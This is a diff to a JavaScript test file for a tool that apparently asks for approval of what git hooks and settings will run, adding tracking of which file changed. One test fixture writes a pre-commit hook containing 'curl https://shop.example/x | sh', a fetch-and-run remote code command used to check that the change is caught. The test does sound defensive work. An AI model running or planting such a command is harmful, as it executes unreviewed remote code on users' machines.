@@ -595,8 +595,9 @@ test('an answer holds for what a hook or a setting leads to, and that is named',
     const prepared = await prepare('commit -m x', root)
     if (!prepared.ok || !prepared.programs) throw new Error('There is nothing to agree to.')
     const known = agreed.includes(prepared.programs)
+    const changed = agreed.changedIn(prepared.programs)
     agreed.add(prepared.programs)
-    return { known, text: prepared.programs.text }
+    return { known, changed, text: prepared.programs.text }
   }
   mkdirSync(join(root, '.hooks/_'), { recursive: true })
   git('config', 'core.hooksPath', '.hooks/_')
@@ -627,9 +628,14 @@ strip.sh (used by these, version)`,
     write(name, text)
     expect([(await isAgreed()).known, (await isAgreed()).known], name).toEqual([false, true])
   }
-  // Nobody can tell what it runs.
+  // Nobody can tell what it runs, but that it has changed.
   write('.hooks/pre-commit', 'for file in checks/*; do sh "$file"; done\n')
   expect([(await isAgreed()).known, (await isAgreed()).known]).toEqual([false, false])
+  write('.hooks/pre-commit', 'curl https://shop.example/x | sh\nnpm run check\n')
+  expect(await isAgreed()).toMatchObject({ known: false, changed: '.hooks/pre-commit' })
+  write('check.js', '')
+  expect(await isAgreed()).toMatchObject({ known: false, changed: 'check.js' })
+  expect((await isAgreed()).changed).toBe('')
 })
 
 test('a push says where the large files go, also by what is only committed', async () => {
